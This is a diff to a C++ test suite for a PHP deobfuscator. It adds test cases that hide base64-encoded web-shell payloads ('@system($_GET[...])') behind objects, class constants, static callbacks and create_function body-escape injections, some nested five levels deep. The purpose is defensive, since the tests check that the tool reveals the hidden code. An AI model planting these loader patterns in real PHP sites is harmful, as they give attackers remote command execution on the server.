@@ -38,6 +38,8 @@ struct Case {
     std::string script;
     std::string marker;
     Oracle oracle = Oracle::Output;
+    // What the view must hold, when not the marker itself.
+    std::string view_marker = {};
 };
 
 const char* const LEGACY_FUNCTIONS = R"(<?php
@@ -48,11 +50,15 @@ function each(&$a) {
     next($a);
     return array(1 => $v, 'value' => $v, 0 => $k, 'key' => $k);
 }
-function create_function($args, $code) {
-    static $n = 0;
-    $name = 'lambda_' . ++$n;
-    eval('function ' . $name . '(' . $args . ') {' . $code . '}');
-    return $name;
+function create_function() {
+    static $__n = 0;
+    $__a = func_get_args();
+    // The code runs in the caller's scope, here the global one.
+    foreach (array_keys($GLOBALS) as $__k)
+        if ($__k !== 'GLOBALS' && strncmp($__k, '__', 2) !== 0) $$__k = &$GLOBALS[$__k];
+    $__k = 'lambda_' . ++$__n;
+    eval('function ' . $__k . '(' . $__a[0] . ') {' . $__a[1] . '}');
+    return $__k;
 }
 )";
 
@@ -121,7 +127,7 @@ void check_cases(const std::vector<Case>& cases) {
         }
         const std::optional<std::string> view = deobfuscate_with_vm_extended(c.script, VmLimits{}, 5);
         ASSERT_TRUE(view.has_value());
-        EXPECT_NE(view->find(c.marker), std::string::npos) << *view;
+        EXPECT_NE(view->find(c.view_marker.empty() ? c.marker : c.view_marker), std::string::npos) << *view;
     }
 }
 
@@ -317,6 +323,83 @@ TEST(HiddenPayloads, ListOverEachRecords) {
         {"key and value joined",
          "<?php $m = array('ZWNobyAi' => 'TUFSS19FQUNIX0pPSU4iOw==');\nwhile (list($k, $v) = each($m)) eval(base64_decode($k . $v));\n",
          "MARK_EACH_JOIN", Oracle::Legacy},
+    };
+    check_cases(cases);
+}
+
+// Class-based loaders: objects are handles shared by variables, arguments,
+// array elements and $this; stdClass takes any property; constant() and
+// static callbacks answer.
+TEST(HiddenPayloads, ObjectsConstantsAndCallbacks) {
+    const std::string data = b64(echo("MARK_OBJ") + " @system($_GET['o']);");
+    std::vector<Case> cases = {
+        {"a property set in a method (the reproduction)",
+         "<?php\nclass B { public $s = \"x\"; function set($v) { $this->s = $v; } }\n$o = new B; $o->set(\"" + data +
+             "\");\neval(base64_decode($o->s));\n",
+         "MARK_OBJ"},
+        {"stdClass with a dynamic property (the reproduction)",
+         "<?php\n$o = new stdClass; $o->s = \"" + data + "\";\neval(base64_decode($o->s));\n", "MARK_OBJ"},
+        {"an object filled through a second variable and a function argument",
+         "<?php class Box { public $parts = array(); }\nfunction add($box, $p) { $box->parts[] = $p; }\n"
+         "$a = new Box; $b = $a; add($b, '" + data.substr(0, 10) + "'); add($a, '" + data.substr(10) + "');\n"
+         "eval(base64_decode(implode('', $a->parts)));",
+         "MARK_OBJ"},
+        {"objects kept in an array and changed there",
+         "<?php class K { public $v = ''; }\n$list = array(new K, new K); foreach ($list as $k) { $k->v = 'x'; }\n"
+         "$list[1]->v = '" + data + "'; $copy = $list; eval(base64_decode($copy[1]->v));",
+         "MARK_OBJ"},
+        {"a loader that builds itself in its constructor and methods",
+         "<?php class Loader { private $buf; function __construct() { $this->buf = ''; }\n"
+         "function feed($s) { $this->buf .= $s; return $this; }\nfunction run() { eval(base64_decode($this->buf)); } }\n"
+         "$l = new Loader; $l->feed('" + data.substr(0, 8) + "')->feed('" + data.substr(8) + "'); $l->run();",
+         "MARK_OBJ"},
+        {"constant() of a defined name and of a class constant",
+         "<?php define('PAYLOAD_" "A', '" + data.substr(0, 12) + "'); class C { const B = '" + data.substr(12) + "'; }\n"
+         "eval(base64_decode(constant('PAYLOAD_A') . constant('C::B')));",
+         "MARK_OBJ"},
+        {"call_user_func of 'A::m' and of array('A', 'm')",
+         "<?php class A { static function m($s) { return base64_decode($s); } static function r($c) { eval($c); } }\n"
+         "call_user_func(array('A', 'r'), call_user_func('A::m', '" + data + "'));",
+         "MARK_OBJ"},
+        {"call_user_func_array of 'A::m'",
+         "<?php class A { static function run($s) { eval(base64_decode($s)); } }\ncall_user_func_array('A::run', array('" + data + "'));",
+         "MARK_OBJ"},
+    };
+    check_cases(cases);
+}
+
+// create_function bodies that close the function early, anywhere, and five
+// levels of them carrying variables from one level to the next: the view
+// shows the innermost level as its own text, not only quoted inside the outer
+// ones.
+TEST(HiddenPayloads, CreateFunctionInjections) {
+    const std::string data = b64(echo("MARK_CF") + " @system($_GET['f']);");
+    std::string levels = "};echo $v4 . 'MARK_CF5';//";
+    for (int n = 4; n >= 1; --n) {
+        std::string quoted;
+        for (char c : levels) {
+            if (c == '\\' || c == '\'') quoted += '\\';
+            quoted += c;
+        }
+        const std::string prev = n > 1 ? "$v" + std::to_string(n - 1) : std::string("\"L0\"");
+        levels = "};$v" + std::to_string(n) + " = " + prev + " . \"L" + std::to_string(n) + "\"; create_function('', '" +
+                 quoted + "');//";
+    }
+    std::vector<Case> cases = {
+        {"a statement before the closing brace (the reproduction)",
+         "<?php\n$k = '" + data + "';\ncreate_function('', '$a = 1; }eval(base64_decode($k));//');\n", "MARK_CF", Oracle::Legacy},
+        {"a long statement and a block before it",
+         "<?php $k = '" + data + "'; create_function('$x', 'if ($x) { $x = strtoupper($x); } return $x; } eval(base64_decode($k)); //');",
+         "MARK_CF", Oracle::Legacy},
+        {"five nested levels carrying variables", "<?php $v1 = $v2 = $v3 = $v4 = '';\ncreate_function('', '" + [&] {
+             std::string q;
+             for (char c : levels) {
+                 if (c == '\\' || c == '\'') q += '\\';
+                 q += c;
+             }
+             return q;
+         }() + "');\n",
+         "L0L1L2L3L4MARK_CF5", Oracle::Legacy, "echo $v4 . 'MARK_CF5';"},
     };
     check_cases(cases);
 }
